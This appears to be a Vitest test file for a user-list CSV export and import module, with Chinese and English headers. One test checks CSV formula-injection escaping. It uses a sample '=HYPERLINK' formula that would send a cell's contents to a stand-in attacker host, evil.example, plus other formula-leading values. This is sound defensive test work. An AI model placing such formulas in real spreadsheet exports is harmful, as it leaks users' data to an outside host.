import { describe, expect, it } from 'vitest';
import { parseCSV, toCSV } from '../csv';
import { exportCSV, exportFileName, importMessage, readImport, templateCSV, type ExportUser } from './userCsv';

const user = (o: Partial<ExportUser>): ExportUser => ({
  account: 'a',
  name: 'n',
  dept_name: '',
  mobile: '',
  email: '',
  job: '',
  status: 1,
  create_time: 0,
  last_online: 0,
  last_msg: 0,
  ...o,
});

describe('user export', () => {
  it('starts with the byte-order mark, quotes what needs it and ends without a line feed', () => {
    const text = exportCSV(
      [user({ account: 'li', name: '李, "四"', dept_name: '研发', job: 'a\nb', status: 0 }), user({ account: 'wang' })],
      'zh-CN',
      true,
    );
    expect(text.startsWith('\uFEFF账号,姓名,部门,手机,邮箱,职位,状态,注册时间,最后在线,最后发言\n')).toBe(true);
    expect(text).toContain('\nli,"李, ""四""",研发,,,"a\nb",禁用,,,\n');
    expect(text.endsWith('\nwang,n,,,,,正常,,,')).toBe(true);
    // The reader gives back what was written.
    expect(parseCSV(text, { trim: false })[1]).toEqual(['li', '李, "四"', '研发', '', '', 'a\nb', '禁用', '', '', '']);
  });

  it('writes formula starts as text, and the import reads every value back', () => {
    const evil = '=HYPERLINK("http://evil.example/?"&A2,"点我")';
    const users = [
      user({ account: 'f1', name: evil, dept_name: '@研发', mobile: '+86 138', email: '-x@y.z', job: "'=保留" }),
      user({ account: '-acc', name: '\tlead', mobile: '-5' }),
    ];
    const text = exportCSV(users, 'zh-CN', true);
    const lines = text.split('\n');
    expect(lines[1]).toBe(`f1,"'=HYPERLINK(""http://evil.example/?""&A2,""点我"")",'@研发,'+86 138,'-x@y.z,''=保留,正常,,,`);
    expect(lines[2]).toBe("'-acc,'\tlead,,-5,,,正常,,,");
    const rows = parseCSV(text, { trim: false }).slice(1);
    expect(rows.map((r) => r.slice(0, 6))).toEqual(
      users.map((u) => [u.account, u.name, u.dept_name, u.mobile, u.email, u.job]),
    );
    // The same values in an import file's columns come back as they were
    // (the import trims white space at the edges).
    const file = [
      ['账号', '姓名', '密码', '部门名称', '手机', '邮箱', '职位'],
      ...users.map((u) => [u.account, u.name, 'pw', u.dept_name, u.mobile, u.email, u.job]),
    ];
    const r = readImport('u.csv', toCSV(file, { bom: true }), true);
    expect(r).toEqual({
      rows: [
        { account: 'f1', name: evil, password: 'pw', dept_name: '@研发', mobile: '+86 138', email: '-x@y.z', job: "'=保留" },
        { account: '-acc', name: 'lead', password: 'pw', dept_name: '', mobile: '-5', email: '', job: '' },
      ],
    });
  });

  it.each([
    ['zh-CN', false, 'Kestrova 用户列表_2026-12-17.csv'],
    ['zh-CN', true, 'Kestrova 用户列表_选定_2026-12-17.csv'],
    ['en-US', false, 'Kestrova user list_2026-12-17.csv'],
  ] as const)('file name in %s (selected %s), UTC date', (lang, selected, name) => {
    expect(exportFileName(lang, selected, new Date('2026-12-17T23:30:00Z'))).toBe(name);
  });

  it('market mode leaves the department column out; times are local and 0 is empty', () => {
    const t = Date.UTC(2026, 0, 2, 3, 4) / 1000;
    const row = parseCSV(exportCSV([user({ create_time: t })], 'en-US', false))[1];
    expect(row).toHaveLength(9);
    expect(row[6]).toMatch(/2026/);
    expect(row.slice(7)).toEqual(['', '']);
  });
});

describe('user import file', () => {
  const header = '账号,姓名,密码,部门名称,手机,邮箱,职位';
  it.each([
    ['quoted comma, CRLF, BOM and a blank line', '\uFEFF' + header + '\r\n"u1","张,三",pw,研发部,138,,\r\n\r\nu2,李四,pw2\r\n', [
      { account: 'u1', name: '张,三', password: 'pw', dept_name: '研发部', mobile: '138', email: '', job: '' },
      { account: 'u2', name: '李四', password: 'pw2', dept_name: '', mobile: '', email: '', job: '' },
    ]],
    ['rows without an account are dropped', header + '\n,nobody,pw\n u3 , 王五 ,pw\n', [
      { account: 'u3', name: '王五', password: 'pw', dept_name: '', mobile: '', email: '', job: '' },
    ]],
  ])('%s', (_, text, rows) => {
    expect(readImport('users.CSV', text, true)).toEqual({ rows });
  });

  it('market mode reads no department column', () => {
    expect(readImport('m.csv', 'h\nu,n,p,139,e@x,job', false)).toEqual({
      rows: [{ account: 'u', name: 'n', password: 'p', dept_name: '', mobile: '139', email: 'e@x', job: 'job' }],
    });
  });

  it.each([
    ['users.xlsx', header + '\nu,n,p', 'notCsv', '请上传 CSV 格式文件'],
    ['u.csv', header + '\n', 'empty', '文件内容为空或只有表头，请检查格式'],
    ['u.csv', header + '\n,x,y\n', 'noRows', '未解析到有效数据行，请检查文件格式'],
    ['u.csv', header + '\n' + Array.from({ length: 501 }, (_, i) => `u${i},n,p`).join('\n'), 'tooMany', '单次最多导入 500 条，当前文件包含 501 条，请拆分后分批导入'],
  ])('%s: %s', (name, text, problem, message) => {
    const r = readImport(name, text, true);
    expect('problem' in r && r.problem).toBe(problem);
    if ('problem' in r) expect(importMessage(r.problem, 'zh-CN', r.count)).toBe(message);
  });

  it('500 rows are taken', () => {
    const r = readImport('u.csv', header + '\n' + Array.from({ length: 500 }, (_, i) => `u${i},n,p`).join('\n'), true);
    expect('rows' in r && r.rows.length).toBe(500);
  });

  it('the template reads back as one example row', () => {
    const t = templateCSV('zh-CN', true);
    expect(t.startsWith('\uFEFF' + header + '\n')).toBe(true);
    expect(t.endsWith('\n')).toBe(true);
    const r = readImport('t.csv', t, true);
    expect('rows' in r && r.rows.map((x) => x.account)).toEqual(['zhangsan']);
    expect(templateCSV('zh-CN', false).split('\n')[0]).toBe('\uFEFF账号,姓名,密码,手机,邮箱,职位');
  });
});
